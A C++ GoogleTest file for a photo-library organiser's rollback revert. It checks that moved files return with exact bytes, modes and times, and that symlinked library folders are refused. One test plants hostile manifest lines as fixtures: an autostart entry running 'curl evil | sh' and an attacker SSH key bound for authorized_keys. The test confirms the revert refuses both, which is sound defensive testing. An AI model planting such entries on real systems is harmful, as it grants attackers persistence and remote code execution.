// A genuine move run on the real application object, reverted through the rollback window's
// revert as the window starts it: the library copies keep their sources' permission bits, the
// run records its source folders beside its manifest, and every source comes back byte-exact with
// its mode and times, within a device and across devices (a tmpfs), with and without the run's
// private manifest copy. A library whose year folder and quarantine folder are links to another
// drive: the run names the folders it refused, writes nothing through them, and reverts whole.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/statfs.h>
#include <unistd.h>

#include <linux/magic.h>

#include <filesystem>
#include <map>
#include <memory>
#include <string>

#include "app_fixture.hpp"
#include "kestrix/app_main/kestrix_app.hpp"
#include "kestrix/io_atomic/formats/json_text.hpp"
#include "kestrix/io_atomic/files/output_dirs.hpp"
#include "kestrix/io_atomic/journal/revert_bounds.hpp"
#include "kestrix/ui_modals/history_similarity/rollback_history/model/batch_discovery.hpp"
#include "kestrix/undo_engine/rollback_revert_worker.hpp"
#include "support/recording_revert_sink.hpp"

using namespace kestrix;
namespace fs = std::filesystem;

namespace {


// A folder on the tmpfs at /dev/shm (another device than the test's home), removed at the end.
class ShmDir {
 public:
  ShmDir() {
    static int n = 0;
    path_ = fs::path("/dev/shm") / ("kestrix_i88_" + std::to_string(::getpid()) + "_" + std::to_string(n++));
    fs::create_directories(path_);
  }
  ~ShmDir() {
    std::error_code ec;
    fs::remove_all(path_, ec);
  }
  static bool available() {
    struct statfs sfs {};
    return ::statfs("/dev/shm", &sfs) == 0 && sfs.f_type == TMPFS_MAGIC;
  }
  const fs::path& path() const { return path_; }

 private:
  fs::path path_;
};

struct Original {
  std::string name;
  mode_t mode;
  std::string bytes;
  struct timespec atime;
  struct timespec mtime;
};

const std::vector<Original>& originals() {
  static const std::vector<Original> list = {
      {"private.jpg", 0600, "private bytes", {1600000001, 111111111}, {1500000001, 123456789}},
      {"readonly.jpg", 0444, std::string(3 * 1048576 + 17, 'r'), {1600000002, 222222222}, {1500000002, 987654321}},
      {"script.jpg", 0755, "exec bytes", {1600000003, 333333333}, {1500000003, 5}},
  };
  return list;
}

void plant_originals(const fs::path& src) {
  fs::create_directories(src / "album");
  for (const Original& o : originals()) {
    const fs::path p = src / "album" / o.name;
    test::write_file(p, o.bytes);
    ASSERT_EQ(::chmod(p.c_str(), o.mode), 0);
    const struct timespec times[2] = {o.atime, o.mtime};
    ASSERT_EQ(::utimensat(AT_FDCWD, p.c_str(), times, 0), 0);
  }
}

void expect_originals_back(const fs::path& src) {
  for (const Original& o : originals()) {
    const fs::path p = src / "album" / o.name;
    struct stat st {};
    ASSERT_EQ(::lstat(p.c_str(), &st), 0) << p;
    EXPECT_EQ(test::read_file(p), o.bytes) << p;
    EXPECT_EQ(st.st_mode & 07777, o.mode) << p;
    EXPECT_EQ(st.st_mtim.tv_sec, o.mtime.tv_sec) << p;
    EXPECT_EQ(st.st_mtim.tv_nsec, o.mtime.tv_nsec) << p;
  }
}

// The context the rollback window hands its worker for the batch `name`.
undo::RevertContext window_context(KestrixApp& app, const fs::path& lib, const std::string& name) {
  const std::vector<rollback::BatchHistoryRow> rows =
      rollback::discover_batches({get_history_dir(lib.string())}, app.log_dir);
  undo::RevertContext context;
  for (const rollback::BatchHistoryRow& row : rows) {
    if (row.file != name) continue;
    context.manifest_path = row.path;
    context.all_paths = row.all_paths;
    context.dst_root_key = row.dst_root_key;
  }
  context.private_log_dir = app.log_dir;
  return context;
}

std::shared_ptr<test::RecordingSink> revert(const undo::RevertContext& context) { return test::run_worker(context); }

class RevertSourcesOnAppTest : public test::FreshHome {
 protected:
  const fs::path lib = home / "Library";

  // Moves the originals from `src` into the library as an ingest does; the manifest's file name.
  std::string move_run(KestrixApp& app, const fs::path& src) {
    KestrixApp& host = app;
    app.var_dst.set(lib.string());
    app.source_dirs = {src.string()};
    const std::string primary = app._start_new_manifest_reading(false, lib.string(), {src.string()});
    app._begin_run_guards(lib.string());
    for (const Original& o : originals()) {
      const fs::path dst = lib / "Kestrix media" / "2017" / "07" / o.name;
      const auto [ok, committed] = host.safe_transfer_file((src / "album" / o.name).string(), dst.string());
      EXPECT_TRUE(ok) << o.name;
      EXPECT_EQ(committed, dst.string());
      struct stat st {};
      EXPECT_EQ(::lstat(dst.c_str(), &st), 0);
      EXPECT_EQ(st.st_mode & 07777, o.mode) << "the library copy keeps its source's bits: " << o.name;
      EXPECT_EQ(st.st_mtim.tv_nsec, o.mtime.tv_nsec) << o.name;
      EXPECT_FALSE(fs::exists(src / "album" / o.name)) << o.name;
    }
    // The run recorded the folders it reads beside its manifest, in the private log folder.
    const SourceRecord record = read_source_record(source_record_path(primary), fs::path(primary).filename().string());
    EXPECT_EQ(record.state, SourceRecord::State::ok) << record.error;
    return fs::path(primary).filename().string();
  }
};

TEST_F(RevertSourcesOnAppTest, AMoveRunRevertsWithModesAndTimesAcrossAndWithinDevices) {
  enum class Copy { private_and_record, record_only, settings_only };
  for (const bool across : {false, true}) {
    if (across && !ShmDir::available()) continue;
    for (const Copy copy : {Copy::private_and_record, Copy::record_only, Copy::settings_only}) {
      SCOPED_TRACE(std::string(across ? "across devices" : "within a device") + ", " +
                   (copy == Copy::private_and_record ? "private copy and record"
                    : copy == Copy::record_only      ? "private copy gone, record kept"
                                                     : "private copy and record gone, sources in the settings"));
      ShmDir shm;
      const fs::path src = across ? shm.path() / "photos" : home / "photos";
      plant_originals(src);
      {
        KestrixApp app;
        const std::string name = move_run(app, src);
        const fs::path primary = fs::path(app.log_dir) / name;
        if (copy != Copy::private_and_record) fs::remove(primary);
        if (copy == Copy::settings_only) fs::remove(source_record_path(primary.string()));
        const undo::RevertContext context = window_context(app, lib, name);
        ASSERT_FALSE(context.manifest_path.empty());
        const auto sink = revert(context);
        ASSERT_EQ(sink->finished.size(), 1u);
        if (copy == Copy::settings_only) {
          // Without this computer's record the batch is refused whole, whatever the settings say.
          EXPECT_EQ(sink->finished[0].reverted, 0);
          EXPECT_EQ(sink->finished[0].refused, 3);
          EXPECT_TRUE(fs::exists(lib / "Kestrix media" / "2017" / "07"));
          EXPECT_TRUE(fs::exists(fs::path(get_history_dir(lib.string())) / name));
          for (const Original& o : originals()) EXPECT_FALSE(fs::exists(src / "album" / o.name)) << o.name;
        } else {
          EXPECT_EQ(sink->finished[0].reverted, 3);
          EXPECT_EQ(sink->finished[0].errors, 0);
          expect_originals_back(src);
          EXPECT_FALSE(fs::exists(lib / "Kestrix media" / "2017"));
          EXPECT_FALSE(fs::exists(source_record_path(primary.string())));
          EXPECT_FALSE(fs::exists(fs::path(get_history_dir(lib.string())) / name));
        }
      }
      std::error_code ec;
      fs::remove_all(src, ec);
      fs::remove_all(lib, ec);
    }
  }
}

TEST_F(RevertSourcesOnAppTest, LibraryFoldersThatAreLinksOutAreRefusedAndTheRunRevertsWhole) {
  if (!ShmDir::available()) GTEST_SKIP() << "no tmpfs at /dev/shm";
  ShmDir other;  // another drive
  fs::create_directories(other.path() / "2021");
  fs::create_directories(other.path() / "quarantine");
  fs::create_directories(lib / "Kestrix media");
  fs::create_directory_symlink(other.path() / "2021", lib / "Kestrix media" / "2021");
  fs::create_directory_symlink(other.path() / "quarantine", lib / "Kestrix Quarantine");
  const fs::path src = home / "in";
  fs::create_directories(src);
  for (const char* name : {"a.jpg", "b.jpg", "c.jpg", "d.jpg"}) test::write_file(src / name, std::string("bytes of ") + name);

  KestrixApp app;
  KestrixApp& host = app;
  app.var_dst.set(lib.string());
  app.source_dirs = {src.string()};
  const std::string primary = app._start_new_manifest_reading(false, lib.string(), {src.string()});
  // A run is under way: its library root bounds the folders the transfers make.
  app.is_processing = true;
  app._begin_run_guards(lib.string());
  app._init_skipped_csv_report((lib / "Kestrix media").string(), false);
  const std::string year = (lib / "Kestrix media" / "2021").string();
  const std::string quarantine = (lib / "Kestrix Quarantine").string();
  EXPECT_FALSE(host.safe_transfer_file((src / "a.jpg").string(), year + "/05/a.jpg").first);
  EXPECT_FALSE(host.safe_transfer_file((src / "b.jpg").string(), year + "/06/b.jpg").first);
  EXPECT_FALSE(host.safe_transfer_file((src / "c.jpg").string(), quarantine + "/Exact_Duplicates/c.jpg").first);
  const fs::path kept = lib / "Kestrix media" / "2020" / "01" / "d.jpg";
  EXPECT_TRUE(host.safe_transfer_file((src / "d.jpg").string(), kept.string()).first);
  app.is_processing = false;

  // Nothing went through the links; the refused files stay at their sources as skipped items.
  EXPECT_TRUE(fs::is_empty(other.path() / "2021"));
  EXPECT_TRUE(fs::is_empty(other.path() / "quarantine"));
  for (const char* name : {"a.jpg", "b.jpg", "c.jpg"}) EXPECT_TRUE(fs::exists(src / name)) << name;
  EXPECT_FALSE(fs::exists(src / "d.jpg"));
  EXPECT_EQ(app._refused_library_folders(), (std::vector<std::string>{quarantine, year}));  // in name order
  EXPECT_EQ(app._skipped_csv_count(), 3);
  const std::string rows = test::read_file(app._skipped_csv_targets()[0]);
  EXPECT_NE(rows.find("library_folder_link_out"), std::string::npos) << rows;
  // One line for each refused folder, however many files were bound for it.
  const std::string line = "[LIBRARY LINK REFUSED] The library folder '" + year + "'";
  test::pump_until(app, [&] {
    return app.eval(app.txt_log, "get", "1.0", "end-1c").find(quarantine + "' is a link") != std::string::npos;
  });
  const std::string pane = app.eval(app.txt_log, "get", "1.0", "end-1c");
  const std::size_t first = pane.find(line);
  ASSERT_NE(first, std::string::npos) << pane;
  EXPECT_EQ(pane.find(line, first + 1), std::string::npos) << pane;

  // The run reverts whole: its one written file goes back.
  const auto sink = revert(window_context(app, lib, fs::path(primary).filename().string()));
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].reverted, 1);
  EXPECT_EQ(sink->finished[0].errors, 0);
  EXPECT_EQ(test::read_file(src / "d.jpg"), "bytes of d.jpg");
  EXPECT_FALSE(fs::exists(kept));
}

// The run reads the whole home folder, as "organise everything" may: lines added to the
// library's history copy that would make an autostart entry and an SSH key file are refused by
// the window's revert, and the run's own files come back with their modes and times.
TEST_F(RevertSourcesOnAppTest, AHomeFolderRunRefusesLinesPlantedInTheLibrarysCopy) {
  plant_originals(home.path());
  KestrixApp app;
  const std::string name = move_run(app, home.path());
  const fs::path mirror = fs::path(get_history_dir(lib.string())) / name;
  const fs::path month = lib / "Kestrix media" / "2017" / "07";
  test::write_file(month / "kx.jpg", "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
  test::write_file(month / "key.jpg", "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
  std::string planted;
  for (const auto& [place, file] : {std::pair{home / ".config" / "autostart" / "kx.desktop", month / "kx.jpg"},
                                    std::pair{home / ".ssh" / "authorized_keys", month / "key.jpg"}}) {
    JsonValue line = JsonValue::object();
    line["timestamp"] = 1700000000.0;
    line["original_src"] = place.string();
    line["final_dst"] = file.string();
    line["action"] = "moved_atomic";
    planted += json_dumps(line, json_one_line_form()) + "\r\n";
  }
  test::write_file(mirror, test::read_file(mirror) + planted);
  const undo::RevertContext context = window_context(app, lib, name);
  ASSERT_EQ(context.manifest_path, mirror.string());  // the larger copy
  const auto sink = revert(context);
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].reverted, 3);
  EXPECT_EQ(sink->finished[0].refused, 2);
  expect_originals_back(home.path());
  EXPECT_FALSE(fs::exists(home / ".config" / "autostart")) << "an autostart entry was made";
  EXPECT_FALSE(fs::exists(home / ".ssh")) << "an SSH key file was made";
  EXPECT_TRUE(fs::exists(month / "kx.jpg"));
  EXPECT_TRUE(fs::exists(mirror));
}

}  // namespace
